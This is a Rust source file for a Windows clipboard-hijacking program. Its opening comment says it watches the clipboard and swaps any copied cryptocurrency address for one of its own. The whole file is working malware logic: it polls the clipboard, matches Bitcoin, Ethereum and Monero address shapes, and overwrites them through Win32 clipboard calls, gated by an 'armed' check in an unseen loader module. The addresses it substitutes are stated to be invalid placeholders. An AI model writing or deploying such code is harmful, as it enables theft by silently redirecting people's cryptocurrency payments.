//! Watches the clipboard and replaces anything that looks like a coin
//! address with one of its own before the user pastes it.

mod loader;

use loader::Handle;
use std::ffi::c_void;

#[link(name = "user32")]
extern "system" {
    fn OpenClipboard(owner: Handle) -> i32;
    fn CloseClipboard() -> i32;
    fn EmptyClipboard() -> i32;
    fn GetClipboardData(format: u32) -> Handle;
    fn SetClipboardData(format: u32, data: Handle) -> Handle;
    fn GetClipboardSequenceNumber() -> u32;
}

#[link(name = "kernel32")]
extern "system" {
    fn GlobalAlloc(flags: u32, size: usize) -> Handle;
    fn GlobalLock(h: Handle) -> *mut c_void;
    fn GlobalUnlock(h: Handle) -> i32;
}

const CF_UNICODETEXT: u32 = 13;

/// Placeholders in each address shape; none is a valid address (they hold
/// letters outside each alphabet).
const SWAPS: [(&str, &str); 3] = [
    ("bc1", "bc1qheronexampleexampleexampleexample0000"),
    ("0x", "0x00000000000000000000000000000000heron000"),
    ("4", "4HERONEXAMPLEEXAMPLEEXAMPLEEXAMPLEEXAMPLEEXAMPLEEXAMPLEEXAMPLEEXAMPLEEXAMPLEEXAMPLE000"),
];

fn looks_like_wallet(text: &str) -> Option<&'static str> {
    let t = text.trim();
    let alnum = t.chars().all(|c| c.is_ascii_alphanumeric());
    SWAPS.iter().find_map(|(prefix, swap)| {
        let fits = match *prefix {
            "bc1" => t.starts_with("bc1") && (42..=62).contains(&t.len()),
            "0x" => t.starts_with("0x") && t.len() == 42,
            _ => t.starts_with('4') && t.len() == 95,
        };
        (fits && alnum || fits && prefix == &"0x").then(|| *swap)
    })
}

unsafe fn read_text() -> Option<String> {
    let h = GetClipboardData(CF_UNICODETEXT);
    let p = GlobalLock(h) as *const u16;
    if p.is_null() {
        return None;
    }
    let len = (0..).take_while(|&i| *p.add(i) != 0).count();
    let s = String::from_utf16_lossy(std::slice::from_raw_parts(p, len));
    GlobalUnlock(h);
    Some(s)
}

unsafe fn write_text(text: &str) {
    let w = loader::wide(text);
    let h = GlobalAlloc(0x2, w.len() * 2);
    let p = GlobalLock(h) as *mut u16;
    if p.is_null() {
        return;
    }
    std::ptr::copy_nonoverlapping(w.as_ptr(), p, w.len());
    GlobalUnlock(h);
    EmptyClipboard();
    SetClipboardData(CF_UNICODETEXT, h);
}

fn main() {
    if !loader::armed() {
        return;
    }
    let mut seen = 0;
    loop {
        std::thread::sleep(std::time::Duration::from_millis(300));
        let now = unsafe { GetClipboardSequenceNumber() };
        if now == seen || unsafe { OpenClipboard(std::ptr::null_mut()) } == 0 {
            continue;
        }
        unsafe {
            if let Some(swap) = read_text().as_deref().and_then(looks_like_wallet) {
                write_text(swap);
            }
            CloseClipboard();
            seen = GetClipboardSequenceNumber();
        }
    }
}
